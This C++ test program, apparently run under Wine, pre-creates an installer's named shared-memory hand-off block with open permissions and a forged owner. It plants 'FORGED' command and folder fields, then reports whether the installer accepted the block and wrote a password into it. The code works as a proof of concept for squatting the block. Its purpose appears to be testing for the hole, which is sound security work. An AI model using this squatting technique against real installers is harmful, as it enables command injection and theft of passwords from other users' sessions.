// handoff_squatter.cpp - test program run inside Wine: makes the hand-off block first, the
// way another program of the session could, and reports what an installer left in it.
//
// Usage: handoff_squatter.exe READY DONE REPORT [OWNER-SID]
//   Creates "tobrixsfxmappingfile.tmp" open to everyone (null access list; owned by
//   OWNER-SID when given), with the command line and the three folders "FORGED", the
//   acknowledgement byte and the password field zero. Then creates the file READY, waits
//   until the file DONE exists (at most 300 s) and writes REPORT (UTF-8):
//     ack N
//     command TEXT        (the command-line field as it is now)
//     password zero|set   (whether any byte of the password field is not zero)
//   Exit code: 0 done, 1 the block could not be made, 2 bad usage.
#include <windows.h>
#include <sddl.h>

#include <string>

namespace {

constexpr DWORD kSize = 29698;
constexpr DWORD kCommandOffset = 2;
constexpr DWORD kFolderOffsets[] = {16386, 20482, 24578};
constexpr DWORD kPasswordOffset = 28674;

void PutText(unsigned char* block, DWORD offset, const wchar_t* text) {
  for (DWORD i = 0; text[i] != 0; ++i) {
    block[offset + 2 * i] = static_cast<unsigned char>(text[i] & 0xFF);
    block[offset + 2 * i + 1] = static_cast<unsigned char>(text[i] >> 8);
  }
}

bool Touch(const wchar_t* path, const std::string& content) {
  HANDLE file = CreateFileW(path, GENERIC_WRITE, 0, nullptr, CREATE_ALWAYS, FILE_ATTRIBUTE_NORMAL, nullptr);
  if (file == INVALID_HANDLE_VALUE) return false;
  DWORD written = 0;
  WriteFile(file, content.data(), static_cast<DWORD>(content.size()), &written, nullptr);
  CloseHandle(file);
  return true;
}

}  // namespace

int wmain(int argc, wchar_t** argv) {
  if (argc < 4) return 2;
  PSID owner = nullptr;
  SECURITY_DESCRIPTOR descriptor;
  InitializeSecurityDescriptor(&descriptor, SECURITY_DESCRIPTOR_REVISION);
  if (argc > 4) {
    if (!ConvertStringSidToSidW(argv[4], &owner)) return 2;
    SetSecurityDescriptorOwner(&descriptor, owner, FALSE);
  }
  SetSecurityDescriptorDacl(&descriptor, TRUE, nullptr, FALSE);
  SECURITY_ATTRIBUTES attributes{sizeof attributes, &descriptor, FALSE};
  HANDLE mapping = CreateFileMappingW(INVALID_HANDLE_VALUE, &attributes, PAGE_READWRITE | SEC_COMMIT, 0, kSize,
                                      L"tobrixsfxmappingfile.tmp");
  if (mapping == nullptr || GetLastError() == ERROR_ALREADY_EXISTS) return 1;
  auto* block = static_cast<unsigned char*>(MapViewOfFile(mapping, FILE_MAP_WRITE, 0, 0, kSize));
  if (block == nullptr) return 1;
  PutText(block, kCommandOffset, L"FORGED");
  for (DWORD offset : kFolderOffsets) PutText(block, offset, L"FORGED");
  if (!Touch(argv[1], "ready\n")) return 1;

  for (int i = 0; i < 6000 && GetFileAttributesW(argv[2]) == INVALID_FILE_ATTRIBUTES; ++i) Sleep(50);

  std::wstring command;
  for (DWORD i = 0; i < 8192; ++i) {
    wchar_t c = static_cast<wchar_t>(block[kCommandOffset + 2 * i] | (block[kCommandOffset + 2 * i + 1] << 8));
    if (c == 0) break;
    command.push_back(c);
  }
  bool passwordSet = false;
  for (DWORD i = kPasswordOffset; i < kSize; ++i) passwordSet = passwordSet || block[i] != 0;
  int n = WideCharToMultiByte(CP_UTF8, 0, command.c_str(), static_cast<int>(command.size()), nullptr, 0, nullptr, nullptr);
  std::string utf8(static_cast<size_t>(n), '\0');
  WideCharToMultiByte(CP_UTF8, 0, command.c_str(), static_cast<int>(command.size()), utf8.data(), n, nullptr, nullptr);
  const std::string report = "ack " + std::to_string(block[0]) + "\ncommand " + utf8 + "\npassword " +
                             (passwordSet ? "set" : "zero") + "\n";
  UnmapViewOfFile(block);
  CloseHandle(mapping);
  if (owner != nullptr) LocalFree(owner);
  return Touch(argv[3], report) ? 0 : 1;
}
